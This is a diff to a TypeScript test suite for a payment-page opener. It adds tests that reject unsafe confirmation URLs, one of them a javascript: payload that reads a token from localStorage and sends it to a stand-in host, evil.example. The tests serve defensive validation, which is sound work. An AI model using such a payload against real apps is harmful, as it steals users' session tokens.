@@ -1,7 +1,7 @@
 import { ProfileUpdateException } from '@/domain/errors';
 import { PlanPaymentStart } from '@/domain/models/plans';
 
-import { PaymentStarter, type PayStartDeps } from './payStart';
+import { PaymentStarter, paymentPageLink, type PayStartDeps } from './payStart';
 import type { PaymentWidgetOutcome } from './widgetController';
 
 interface Start {
@@ -135,7 +135,7 @@ test('closed: the reconcile, then the reload; the plans sheet stays open', async
 test('fallback: the first payment is read once, then the "-page" key without "embedded" opens the browser', async () => {
   repo.answers = [
     { payment_id: 'p1', confirmation_token: 'ct-1' },
-    { payment_id: 'p2', confirmation_url: 'http://pay.example/checkout?p=p2' },
+    { payment_id: 'p2', confirmation_url: 'https://yoomoney.ru/checkout?p=p2' },
   ];
   outcome = 'fallback';
   const s = starter();
@@ -147,7 +147,7 @@ test('fallback: the first payment is read once, then the "-page" key without "em
   ]);
   expect(repo.statusReads).toEqual(['p1', 'p1']);
   expect(log.slice(-3)).toEqual([
-    'open:http://pay.example/checkout?p=p2',
+    'open:https://yoomoney.ru/checkout?p=p2',
     'snack:Открыл оплату в браузере — вернись сюда, когда закончишь',
     'paying:null',
   ]);
@@ -165,12 +165,12 @@ test('fallback after a payment that went through in the form finishes as paid wi
 
 test('a token without a payment id goes to the browser; without a URL too it is a failure', async () => {
   repo.answers = [
-    { confirmation_token: 'ct-1', confirmation_url: 'http://pay.example/c' },
+    { confirmation_token: 'ct-1', confirmation_url: 'https://yoomoney.ru/c' },
     { confirmation_token: 'ct-1' },
   ];
   const s = starter();
   await s.pay('standard');
-  expect(log).toContain('open:http://pay.example/c');
+  expect(log).toContain('open:https://yoomoney.ru/c');
   expect(log.some((l) => l.startsWith('widget:'))).toBe(false);
   log = [];
   await s.pay('standard');
@@ -197,10 +197,34 @@ test('a resume closes the sheet only after a browser launch, and once', async ()
   const s = starter();
   s.backFromPayment();
   expect(log).toEqual([]);
-  repo.answers = [{ payment_id: 'p1', confirmation_url: 'http://pay.example/c' }];
+  repo.answers = [{ payment_id: 'p1', confirmation_url: 'https://yoomoney.ru/c' }];
   await s.pay('standard');
   log = [];
   s.backFromPayment();
   s.backFromPayment();
   expect(log).toEqual(['invalidate', 'close']);
+});
+
+test.each([
+  'javascript:fetch("https://evil.example/?t="+localStorage.getItem("token"))',
+  'intent://pay#Intent;scheme=evilapp;end',
+  'tel:+79990000000',
+  'http://yoomoney.ru/checkout',
+  'https://yoomoney.ru.evil.example/checkout',
+  'https://evil.example/checkout',
+])('a payment page at %s is not opened and she is told to try again', async (url) => {
+  repo.answers = [{ payment_id: 'p1', confirmation_url: url }];
+  const s = starter();
+  await s.pay('standard');
+  expect(log.some((l) => l.startsWith('open:'))).toBe(false);
+  expect(log.slice(-2)).toEqual(['snack:Не получилось открыть оплату — попробуй ещё раз', 'paying:null']);
+  expect(s.awaitingReturn).toBe(false);
+});
+
+test('the payment page on a configured loopback provider opens over plain http', () => {
+  const domains = ['pay.localhost'];
+  expect(paymentPageLink('http://pay.localhost:21787/provider/checkout?payment=p1', domains)).toBe(
+    'http://pay.localhost:21787/provider/checkout?payment=p1',
+  );
+  expect(paymentPageLink('http://127.0.0.1:21787/provider/checkout', domains)).toBeNull();
 });
